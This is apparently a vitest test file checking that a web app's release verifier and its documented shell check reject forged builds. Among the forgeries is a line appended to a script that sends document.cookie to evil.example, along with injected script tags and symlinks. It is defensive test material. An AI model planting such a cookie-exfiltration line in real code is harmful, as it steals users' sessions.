// A pinned release cannot be forged: `npm run verify-release` and the shell check of
// docs/release.md, run on a fresh build and on forged copies of it.
import { spawnSync } from 'node:child_process';
import { createHash } from 'node:crypto';
import {
  appendFileSync,
  cpSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { basename, join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { findExecutable, onPath } from '../../scripts/lib/find-executable';
import { buildRelease, PROJECT_ROOT } from '../../scripts/lib/release-bundle';
import {
  buildIdOf,
  RELEASE_MANIFEST,
  type ReleaseManifest,
  releaseFiles,
} from '../../scripts/lib/release-manifest';

let root = '';
let dist = '';
let pin = '';

beforeAll(() => {
  root = mkdtempSync(join(tmpdir(), 'verify-release-'));
  dist = join(root, 'dist');
  buildRelease(dist);
  pin = readManifest(dist).buildId;
}, 60_000);

afterAll(() => {
  if (root) rmSync(root, { recursive: true, force: true });
});

function readManifest(dir: string): ReleaseManifest {
  return JSON.parse(readFileSync(join(dir, RELEASE_MANIFEST), 'utf8')) as ReleaseManifest;
}

function writeManifest(dir: string, manifest: ReleaseManifest): void {
  writeFileSync(join(dir, RELEASE_MANIFEST), `${JSON.stringify(manifest, null, 2)}\n`);
}

const sha256 = (content: Buffer | string) => createHash('sha256').update(content).digest('hex');

/** The manifest a forger writes for the files as they now are: their hashes, their build id. */
function rewriteManifest(dir: string, drop: readonly string[] = []): void {
  const files = releaseFiles(dir).filter((file) => !drop.includes(file.path));
  writeManifest(dir, { ...readManifest(dir), files, buildId: buildIdOf(files) });
}

function script(dir: string, prefix: string): string {
  const name = readdirSync(join(dir, 'assets')).find((file) => file.startsWith(prefix));
  if (name === undefined) throw new Error(`no ${prefix} chunk`);
  return join(dir, 'assets', name);
}

/** Each forgery: what it changes in a copy of the release, and a problem both checks name. */
const FORGERIES: readonly {
  readonly name: string;
  readonly forge: (dir: string) => void;
  readonly problem: RegExp;
}[] = [
  {
    name: 'a changed script with its new hash written into the manifest',
    forge: (dir) => {
      appendFileSync(
        script(dir, 'screen-core-'),
        '\nfetch("https://evil.example/"+document.cookie)',
      );
      rewriteManifest(dir);
    },
    problem: /^build id of the files is [0-9a-f]{64}, pinned /m,
  },
  {
    name: 'a foreign script in index.html, index.html dropped from the manifest',
    forge: (dir) => {
      const page = join(dir, 'index.html');
      const html = readFileSync(page, 'utf8');
      writeFileSync(page, html.replace('</head>', '<script src="./x.js"></script></head>'));
      writeFileSync(join(dir, 'x.js'), 'alert(1)');
      rewriteManifest(dir, ['index.html', 'x.js']);
    },
    problem: /^not in the manifest: index\.html$/m,
  },
  {
    name: 'an extra file',
    forge: (dir) => writeFileSync(join(dir, 'assets', 'extra.js'), 'alert(1)'),
    problem: /^not in the manifest: assets\/extra\.js$/m,
  },
  {
    name: 'a missing file',
    forge: (dir) => rmSync(join(dir, 'images/common/sl_check_mark.png')),
    problem: /^missing: images\/common\/sl_check_mark\.png$/m,
  },
  {
    name: 'a file listed twice',
    forge: (dir) => {
      const manifest = readManifest(dir);
      const page = manifest.files.filter((file) => file.path === 'index.html');
      writeManifest(dir, { ...manifest, files: [...manifest.files, ...page] });
    },
    problem: /^listed twice: index\.html$/m,
  },
  {
    name: 'a link in place of a file',
    forge: (dir) => symlinkSync('/etc/hostname', join(dir, 'assets', 'link.js')),
    problem: /^not a plain file: assets\/link\.js$/m,
  },
  {
    name: 'a manifest of another layout',
    forge: (dir) =>
      writeFileSync(
        join(dir, RELEASE_MANIFEST),
        JSON.stringify({ ...readManifest(dir), files: [null], entryPoints: 7 }),
      ),
    // The command says so; the shell check finds every file unlisted.
    problem:
      /^(?:release-manifest\.json does not have the layout of a manifest|not in the manifest: index\.html)$/m,
  },
  {
    name: 'a manifest that claims a default endpoint the scripts lack',
    forge: (dir) =>
      writeManifest(dir, {
        ...readManifest(dir),
        defaultEndpoint: { builtIn: true, origin: 'https://api.store.example' },
      }),
    problem:
      /^the manifest's default endpoint https:\/\/api\.store\.example is not in the scripts$/m,
  },
  {
    name: "a manifest that claims another version than the page's",
    forge: (dir) => writeManifest(dir, { ...readManifest(dir), version: '9.9.9' }),
    problem: /^the manifest's version .*/m,
  },
];

interface Run {
  readonly status: number | null;
  readonly output: string;
}

function runCommand(dir: string, id: string, timeout?: number): Run {
  const result = spawnSync(
    process.execPath,
    ['--import', 'tsx', join(PROJECT_ROOT, 'scripts/verify-release.ts'), dir, id],
    { cwd: PROJECT_ROOT, encoding: 'utf8', timeout },
  );
  return { status: result.status, output: `${result.stdout}${result.stderr}` };
}

/** The shell check as docs/release.md gives it. */
function shellRecipe(): string {
  const docs = readFileSync(join(PROJECT_ROOT, 'docs/release.md'), 'utf8');
  const recipe = /```sh\n(#!\/bin\/sh\n# verify-store-assist\.sh[\s\S]*?)```/.exec(docs)?.[1];
  if (recipe === undefined) throw new Error('docs/release.md has no verify-store-assist.sh');
  return recipe;
}

const hasJq = findExecutable(undefined, () => onPath('jq')) !== undefined;
if (!hasJq) {
  console.log(
    'jq not found: the shell check of docs/release.md is skipped (scripts/ensure-release-tools.ts installs it)',
  );
}

function runRecipe(dir: string, id: string): Run {
  const result = spawnSync('sh', ['-c', shellRecipe(), 'verify-store-assist.sh', dir, id], {
    encoding: 'utf8',
  });
  return { status: result.status, output: `${result.stdout}${result.stderr}` };
}

const CHECKS = [
  { check: 'npm run verify-release', key: 'command', run: runCommand, skip: false },
  { check: 'the shell check', key: 'shell', run: runRecipe, skip: !hasJq },
];

describe.each(CHECKS)('$check', ({ key, run, skip }) => {
  it.skipIf(skip)('passes the release it pinned with one summary line', () => {
    const { status, output } = run(dist, pin);
    expect(output.trim().split('\n')).toEqual([
      expect.stringMatching(
        new RegExp(`^store-assist \\d+\\.\\d+\\.\\d+.*\\(build ${pin}\\b.*\\b\\d+ files verified`),
      ),
    ]);
    expect(status).toBe(0);
  });

  it.skipIf(skip).each(FORGERIES)('fails on $name', ({ name, forge, problem }) => {
    const dir = join(root, `${key}-${FORGERIES.findIndex((each) => each.name === name)}`);
    cpSync(dist, dir, { recursive: true, verbatimSymlinks: true });
    forge(dir);
    const { status, output } = run(dir, pin);
    expect(output).toMatch(problem);
    expect(status).toBe(1);
  });

  it.skipIf(skip)('fails against another pin', () => {
    const { status, output } = run(dist, sha256('another release'));
    expect(output).toMatch(/^build id of the files is [0-9a-f]{64}, pinned /m);
    expect(status).toBe(1);
  });
});

/**
 * Forgeries that name a file outside the folder. The file is a named pipe: reading it would
 * block until the check's time runs out, so a check that passes has read nothing outside.
 */
const OUTSIDE_REFERENCES: readonly {
  readonly name: string;
  readonly forge: (dir: string, outside: string) => void;
  readonly problem: RegExp;
}[] = [
  {
    name: "index.html's script",
    forge: (dir, outside) => {
      const page = join(dir, 'index.html');
      const html = readFileSync(page, 'utf8');
      const script = `<script type="module" src="./../${basename(outside)}"></script>`;
      writeFileSync(page, html.replace('</head>', `${script}</head>`));
    },
    problem:
      /^index\.html names a script that is not a plain file of the folder: \.\.\/outside-0$/m,
  },
  {
    name: "a chunk's static import of a link",
    forge: (dir, outside) => {
      appendFileSync(script(dir, 'screen-core-'), '\nimport"./outside.js";');
      symlinkSync(outside, join(dir, 'assets', 'outside.js'));
    },
    problem:
      /^assets\/screen-core-[\w-]{8}\.js names a script that is not a plain file of the folder: assets\/outside\.js$/m,
  },
  {
    name: 'index.html as a link',
    forge: (dir, outside) => {
      rmSync(join(dir, 'index.html'));
      symlinkSync(outside, join(dir, 'index.html'));
    },
    problem: /^not a plain file: index\.html$/m,
  },
];

describe('npm run verify-release', () => {
  it.each(OUTSIDE_REFERENCES.map((each, index) => ({ ...each, index })))(
    'reads nothing outside the folder that $name names',
    ({ index, forge, problem }) => {
      const dir = join(root, `command-outside-${index}`);
      cpSync(dist, dir, { recursive: true, verbatimSymlinks: true });
      const outside = join(root, `outside-${index}`);
      expect(spawnSync('mkfifo', [outside]).status).toBe(0);
      forge(dir, outside);
      const { status, output } = runCommand(dir, pin, 20_000);
      expect(output).toMatch(problem);
      expect(status).toBe(1);
    },
    30_000,
  );

  it('prints its summary in the form docs/release.md shows', () => {
    const { status, output } = runCommand(dist, pin);
    expect(status).toBe(0);
    const { version } = readManifest(dist);
    const form = output
      .trim()
      .replace(`store-assist ${version} `, 'store-assist <version> ')
      .replace(pin, '<build id>')
      .replace(/: \d+ files verified in .*$/, ': <n> files verified in store-assist');
    const docs = readFileSync(join(PROJECT_ROOT, 'docs/release.md'), 'utf8');
    expect(docs).toContain(`\n\`\`\`\n${form}\n\`\`\`\n`);
  });

  it('says the sizes when only the byte count of a file differs from the manifest', () => {
    const dir = join(root, 'command-bytes');
    cpSync(dist, dir, { recursive: true, verbatimSymlinks: true });
    const manifest = readManifest(dir);
    const files = manifest.files.map((file) =>
      file.path === 'index.html' ? { ...file, bytes: file.bytes + 1 } : file,
    );
    writeManifest(dir, { ...manifest, files });
    const bytes = readFileSync(join(dir, 'index.html')).length;
    const { status, output } = runCommand(dir, pin);
    expect(output.trim().split('\n')).toEqual([
      `changed: index.html (${bytes} bytes, manifest ${bytes + 1})`,
    ]);
    expect(status).toBe(1);
  });
});

describe('the build id', () => {
  it("is the SHA-256 of sha256sum's lines for every file but the manifest, sorted by path", () => {
    const paths = releaseFiles(dist).map((file) => file.path);
    const printed = spawnSync('sha256sum', paths, { cwd: dist, encoding: 'utf8' });
    expect(printed.status).toBe(0);
    expect(pin).toBe(sha256(printed.stdout));
    expect(pin).toMatch(/^[0-9a-f]{64}$/);
  });
});
